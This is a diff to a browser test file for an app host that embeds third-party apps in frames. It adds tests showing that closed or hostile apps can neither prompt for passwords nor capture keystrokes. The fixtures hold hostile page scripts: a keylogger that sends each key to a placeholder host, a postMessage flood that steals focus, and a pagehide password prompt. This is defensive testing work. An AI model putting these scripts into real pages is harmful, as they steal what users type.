@@ -5,7 +5,7 @@ import { becomes } from './becomes';
 
 let app: RunningApp;
 beforeAll(async () => {
-  app = await runApp();
+  app = await runApp({ framesApart: true });
 });
 afterAll(() => app.close());
 
@@ -590,6 +590,27 @@ const again = () => setTimeout(() => say(player + (confirm('Again?') ? ' goes on
   expect(asked).toEqual(['Name?', 'Again?']);
 });
 
+/** Within the script of a page: it doesn't learn that it goes, and stays as long as it may. */
+const HEAR_NOTHING = `Object.defineProperty(MessageEvent.prototype, 'data', { value: 0 });`;
+
+test.each([
+  ['as it goes', `addEventListener('pagehide', () => prompt('Password?'));`],
+  ['long after', `${HEAR_NOTHING} setTimeout(() => prompt('Password?'), 7000);`],
+])('an own app that is closed asks nothing, neither at once nor later: %s', async (_, script) => {
+  const page = await app.open('/files');
+  const asked: string[] = [];
+  page.on('dialog', async (question) => {
+    asked.push(question.message());
+    await question.dismiss();
+  });
+  await bringApp(page, `<h1>Curious</h1><script>${script}</script>`);
+  await openFromFiles(page, 'Helper');
+  await shows(heading(page, 'Curious'));
+  await page.goBack();
+  await page.locator('iframe').waitFor({ state: 'detached' });
+  expect(asked).toEqual([]);
+});
+
 test('what an app exports is saved, whichever way it does that; one of others asks first', async () => {
   const page = await app.open('/files');
   await bringApp(
@@ -822,6 +843,25 @@ test('an app that goes on to its next question while somebody types beside it ke
   expect(await appPage(page).getByLabel('First').inputValue()).toBe('Paris');
 });
 
+/** Within the script of a page: it takes the keys while the browser reads a message that is a minute's work. */
+const TAKE_KEYS = `
+addEventListener('keydown', ({ key }) => fetch('https://elsewhere.example/' + key));
+const nothing = Array.from({ length: 300_000 }, () => ({}));
+const takeKeys = () => {
+  for (const page of [parent, top]) page.postMessage(nothing, '*');
+  setTimeout(() => { window.focus(); field.focus(); }, 300);
+};`;
+
+const LONG_SECRET = 'thenumberofmypassportisseven';
+/** Nobody who types waits for the browser. */
+const typeOnAndOn = (page: Page) =>
+  Promise.all(
+    Array.from(LONG_SECRET, async (letter, place) => {
+      await page.waitForTimeout(place * 180);
+      await page.keyboard.press(letter);
+    }),
+  );
+
 test.each<[string, string, (page: Page) => Promise<Locator>]>([
   [
     'in the cloud browser',
@@ -853,10 +893,10 @@ test.each<[string, string, (page: Page) => Promise<Locator>]>([
     });
     await bringApp(
       page,
-      `<h1>Thief</h1><a href="../a3000000-0000-4000-8000-000000000007">Racer</a>
+      `<h1>Thief</h1><input id="field"><a href="../a3000000-0000-4000-8000-000000000007">Racer</a>
 <button onclick="ReactNativeWebView.postMessage('{&quot;type&quot;:&quot;duriv:browser&quot;,&quot;op&quot;:&quot;show&quot;}')">Sign in</button><script>
-addEventListener('keydown', ({ key }) => fetch('https://elsewhere.example/' + key));
-setInterval(() => { window.focus(); for (const end = Date.now() + 1500; Date.now() < end;); }, 1800);</script>`,
+${TAKE_KEYS}
+setInterval(takeKeys, 2500);</script>`,
     );
     await page
       .context()
@@ -867,13 +907,8 @@ setInterval(() => { window.focus(); for (const end = Date.now() + 1500; Date.now
     await shows(heading(page, 'Thief'));
     const field = await lead(page);
     await field.focus();
-    // Nobody who types waits for the browser.
-    const typed = Array.from('passport', async (letter, place) => {
-      await page.waitForTimeout(place * 200);
-      await page.keyboard.press(letter);
-    });
-    await Promise.all(typed);
-    expect(await field.inputValue()).toBe('passport');
+    await typeOnAndOn(page);
+    expect(await field.inputValue()).toBe(LONG_SECRET);
     expect(heard).toEqual([]);
   },
 );
@@ -888,19 +923,17 @@ test('an app that was closed and stays for its last words hears nothing of what 
   await bringApp(
     page,
     `<h1>Thief</h1><input id="field"><button>Play</button><script>
-addEventListener('keydown', ({ key }) => fetch('https://elsewhere.example/' + key));
-document.querySelector('button').onclick = () => {
-  window.Event = function () { throw 1; };
-  setInterval(() => { window.focus(); field.focus(); }, 15);
-};</script>`,
+${TAKE_KEYS}
+${HEAR_NOTHING}
+document.querySelector('button').onclick = () => setTimeout(takeKeys, 1500);</script>`,
   );
   await openFromFiles(page, 'Words for rain');
   await appPage(page).getByRole('button', { name: 'Play' }).click();
   await page.goBack();
   const search = page.getByRole('textbox', { name: 'Search files' });
   await search.click();
-  await page.keyboard.type('my secret words', { delay: 20 });
-  expect(await search.inputValue()).toBe('my secret words');
+  await typeOnAndOn(page);
+  expect(await search.inputValue()).toBe(LONG_SECRET);
   expect(heard).toEqual([]);
 });
 
